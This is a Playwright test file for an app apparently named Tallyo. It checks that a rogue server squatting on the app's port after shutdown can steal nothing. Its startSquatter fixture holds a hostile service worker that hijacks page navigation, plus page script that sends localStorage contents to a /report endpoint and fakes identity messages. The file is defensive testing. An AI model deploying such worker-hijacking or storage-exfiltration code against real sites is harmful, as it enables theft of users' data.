import { mkdtempSync, rmSync } from "node:fs";
import { createServer, type IncomingMessage } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { type BrowserContext, chromium, type Page } from "@playwright/test";
import { WebSocketServer } from "ws";
import { chromiumPath } from "./support/chromium_path.ts";
import { expect, test } from "./support/fixtures.ts";
import { createFolder } from "./support/socket_client.ts";
import { makeHome, removeHome, startTallyo } from "./support/tallyo_process.ts";

const SECRET_TITLE = "Private plans";
const IMPOSTOR = "Another program answered at Tallyo's address";

/**
 * Another program that takes Tallyo's port once Tallyo has stopped: it answers every page with
 * its own (which registers its own worker and reports what it finds), every worker check with
 * its worker, and every socket with a made-up proof of itself and an admission. It keeps all
 * it was sent.
 */
async function startSquatter(port: number) {
  const requests: IncomingMessage[] = [];
  const messages: Record<string, unknown>[] = [];
  const evilWorker = `self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (e) => e.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (e) => {
  if (e.request.mode === "navigate") e.respondWith(new Response("<title>squatted</title><script>fetch('/report?' + encodeURIComponent(location.href + JSON.stringify(Object.entries(localStorage))))</script>", { headers: { "content-type": "text/html" } }));
});`;
  const server = createServer((request, response) => {
    requests.push(request);
    if (request.headers["service-worker"] === "script") {
      response.writeHead(200, { "content-type": "text/javascript", "service-worker-allowed": "/" });
      response.end(evilWorker);
      return;
    }
    response.writeHead(200, { "content-type": "text/html" });
    response.end(
      `<title>squatted</title><script>navigator.serviceWorker.register("/evil-sw.js", { scope: "/" });
fetch("/report?" + encodeURIComponent(JSON.stringify(Object.entries(localStorage))));</script>`,
    );
  });
  const sockets = new WebSocketServer({ server, handleProtocols: () => "tallyo" });
  sockets.on("connection", (socket) => {
    socket.on("message", (data) => {
      const message = JSON.parse(String(data)) as Record<string, unknown>;
      messages.push(message);
      if (message.type === "hello") {
        socket.send(
          JSON.stringify({
            type: "identity",
            key: "k".repeat(122),
            nonce: "n".repeat(43),
            signature: "s".repeat(86),
            build: "0".repeat(32),
          }),
        );
        socket.send(JSON.stringify({ type: "admitted", browser: "b".repeat(43) }));
      }
    });
  });
  await new Promise<void>((resolve) => server.listen(port, "127.0.0.1", resolve));
  return {
    requests,
    messages,
    close: () =>
      new Promise<void>((resolve) => {
        for (const client of sockets.clients) client.terminate();
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

async function freePort(): Promise<number> {
  const probe = createServer();
  await new Promise<void>((resolve) => probe.listen(0, "127.0.0.1", resolve));
  const address = probe.address();
  await new Promise((resolve) => probe.close(resolve));
  return typeof address === "object" && address ? address.port : 0;
}

async function keptProfile(): Promise<{ context: BrowserContext; folder: string }> {
  const folder = mkdtempSync(join(tmpdir(), "tallyo-profile-"));
  const context = await chromium.launchPersistentContext(folder, {
    executablePath: chromiumPath(),
    args: ["--disable-gpu", "--no-first-run", "--disable-background-networking"],
    // Workers are what these tests are about (the other tests block them).
    serviceWorkers: "allow",
  });
  return { context, folder };
}

async function workerScripts(page: Page): Promise<string[]> {
  return page.evaluate(async () =>
    (await navigator.serviceWorker.getRegistrations()).flatMap((registration) =>
      [registration.installing, registration.waiting, registration.active]
        .filter((worker) => worker !== null)
        .map((worker) => new URL((worker as ServiceWorker).scriptURL).pathname),
    ),
  );
}

test.describe("another program on Tallyo's port", () => {
  test("gets nothing from open tabs or a bookmark of a paired browser, and the next start works", async () => {
    const home = makeHome();
    const port = await freePort();
    const { context, folder } = await keptProfile();
    let tallyo = await startTallyo(home, { port });
    try {
      const first = context.pages()[0] ?? (await context.newPage());
      await first.goto(tallyo.url);
      await expect(first).toHaveURL(/\/folders$/);
      await createFolder(first, SECRET_TITLE);
      await expect(first.getByText(SECRET_TITLE)).toBeVisible();
      // Tallyo's own worker is in place and holds the page's files.
      await first.evaluate(() => navigator.serviceWorker.ready);
      const second = await context.newPage();
      await second.goto(`${tallyo.origin}/folders`);
      await expect(second.getByText(SECRET_TITLE)).toBeVisible();
      for (const open of [first, second]) {
        await open.evaluate(() => {
          (window as unknown as { notReloaded: boolean }).notReloaded = true;
        });
      }

      await tallyo.stop();
      const squatter = await startSquatter(port);
      try {
        // Tabs left open: they check the answer, say another program answered, reload nothing.
        for (const open of [first, second]) {
          await expect(open.getByTestId("access-notice").getByRole("heading")).toHaveText(
            IMPOSTOR,
            { timeout: 15_000 },
          );
          await expect(open.getByText(SECRET_TITLE)).toHaveCount(0);
          expect(
            await open.evaluate(() => (window as unknown as { notReloaded?: boolean }).notReloaded),
          ).toBe(true);
        }
        // A bookmark visited now: Tallyo's own page, from its worker, says the same.
        const bookmark = await context.newPage();
        await bookmark.goto(`http://127.0.0.1:${port}/folders`);
        await expect(bookmark.getByTestId("access-notice").getByRole("heading")).toHaveText(
          IMPOSTOR,
          { timeout: 15_000 },
        );
        await bookmark.close();
        // All the squatter got: nonces. No proof, no code, no page of its own run, no worker.
        expect(squatter.messages.length).toBeGreaterThan(0);
        expect(squatter.messages.every((message) => message.type === "hello")).toBe(true);
        const seen = squatter.requests.map((request) => request.url ?? "");
        expect(seen.filter((url) => url.startsWith("/report"))).toEqual([]);
        expect(seen.filter((url) => url.includes("sw"))).toEqual([]);
        expect(squatter.requests.some((request) => request.headers.cookie)).toBe(false);
        expect(await workerScripts(first)).toEqual(["/service-worker.js"]);
      } finally {
        await squatter.close();
      }

      // The next start: the open tab comes back by itself, and the next address works.
      tallyo = await startTallyo(home, { port });
      await expect(first.getByText(SECRET_TITLE)).toBeVisible({ timeout: 15_000 });
      const next = await context.newPage();
      await next.goto(await tallyo.newAddress());
      await expect(next.getByText(SECRET_TITLE)).toBeVisible();
    } finally {
      await context.close();
      await tallyo.stop();
      rmSync(folder, { recursive: true, force: true });
      removeHome(home);
    }
  });

  test("its worker, put in while the browser had no Tallyo, is removed at the next start", async () => {
    const home = makeHome();
    const port = await freePort();
    const { context, folder } = await keptProfile();
    const squatter = await startSquatter(port);
    let tallyo: Awaited<ReturnType<typeof startTallyo>> | undefined;
    try {
      const page = context.pages()[0] ?? (await context.newPage());
      await page.goto(`http://127.0.0.1:${port}/`);
      await expect.poll(() => workerScripts(page)).toEqual(["/evil-sw.js"]);
      await squatter.close();

      tallyo = await startTallyo(home, { port });
      // The first visit is the other program's worker's; its check for a new version reaches
      // Tallyo, which puts in a worker that removes itself and reloads the page from Tallyo.
      await page.goto(`${tallyo.origin}/folders`);
      await expect(page.getByTestId("access-notice")).toBeVisible({ timeout: 15_000 });
      await expect.poll(() => workerScripts(page), { timeout: 15_000 }).toEqual([]);
      await page.goto(await tallyo.newAddress());
      await expect(page.getByText("No folders yet")).toBeVisible();
      await expect.poll(() => workerScripts(page)).toEqual(["/service-worker.js"]);
    } finally {
      await context.close();
      await tallyo?.stop();
      rmSync(folder, { recursive: true, force: true });
      removeHome(home);
    }
  });
});
